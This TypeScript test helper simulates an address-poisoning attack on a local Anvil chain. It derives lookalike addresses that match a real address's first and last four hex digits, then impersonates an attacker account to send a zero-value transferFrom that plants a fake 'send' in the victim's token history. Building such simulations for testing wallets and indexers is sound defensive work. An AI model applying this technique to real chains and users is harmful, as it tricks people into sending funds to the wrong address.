import { Interface, getAddress, parseEther, type JsonRpcProvider, type TransactionReceipt } from 'ethers';
import { fundNative } from './funding';

/**
 * The address-poisoning scenario: an attacker makes an address that shares the first 4 and
 * the last 4 hex digits of one the victim dealt with, and calls the victim's token's
 * `transferFrom(victim, lookalike, 0)`. Any account may: an allowance of 0 covers 0. The token
 * logs a Transfer from the victim, so the victim's history (the indexer's token-transfer page)
 * lists a "send" of 0 to the lookalike, ready to be copied from there by mistake.
 */

const TOKEN = new Interface(['function transferFrom(address from, address to, uint256 value) returns (bool)']);
const EDGE = 4;

/** The attacker: an account no key of the test phrase controls, driven by impersonation. */
export const POISONER_ADDRESS = getAddress('0xa77ac4e100000000000000000000000000000001');

/** `address` with every hex digit between its first 4 and its last 4 changed (each moved by 8), checksummed. */
export function lookalikeAddress(address: string): string {
  const digits = getAddress(address).slice(2).toLowerCase();
  const middle = [...digits.slice(EDGE, -EDGE)].map((digit) => ((parseInt(digit, 16) + 8) % 16).toString(16)).join('');
  return getAddress(`0x${digits.slice(0, EDGE)}${middle}${digits.slice(-EDGE)}`);
}

export interface PoisonedTransfer {
  /** The lookalike of the imitated address that the zero transfer went to. */
  lookalike: string;
  receipt: TransactionReceipt;
}

/** Sends the zero `transferFrom(victim, lookalike of imitated, 0)` on `token` from POISONER_ADDRESS; gives its receipt. */
export async function poisonHistory(
  provider: JsonRpcProvider,
  { token, victim, imitated }: { token: string; victim: string; imitated: string },
): Promise<PoisonedTransfer> {
  const lookalike = lookalikeAddress(imitated);
  await fundNative(provider, POISONER_ADDRESS, parseEther('1'));
  await provider.send('anvil_impersonateAccount', [POISONER_ADDRESS]);
  let hash: string;
  try {
    hash = (await provider.send('eth_sendTransaction', [
      {
        from: POISONER_ADDRESS,
        to: getAddress(token),
        data: TOKEN.encodeFunctionData('transferFrom', [getAddress(victim), lookalike, 0n]),
      },
    ])) as string;
  } finally {
    await provider.send('anvil_stopImpersonatingAccount', [POISONER_ADDRESS]);
  }
  // Asked for directly: block events can stay silent after a snapshot revert.
  for (let attempt = 0; attempt < 50; attempt += 1) {
    const receipt = await provider.getTransactionReceipt(hash);
    if (receipt?.status === 1) return { lookalike, receipt };
    if (receipt) throw new Error(`the poisoning transfer ${hash} reverted`);
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  throw new Error(`the poisoning transfer ${hash} was not mined`);
}
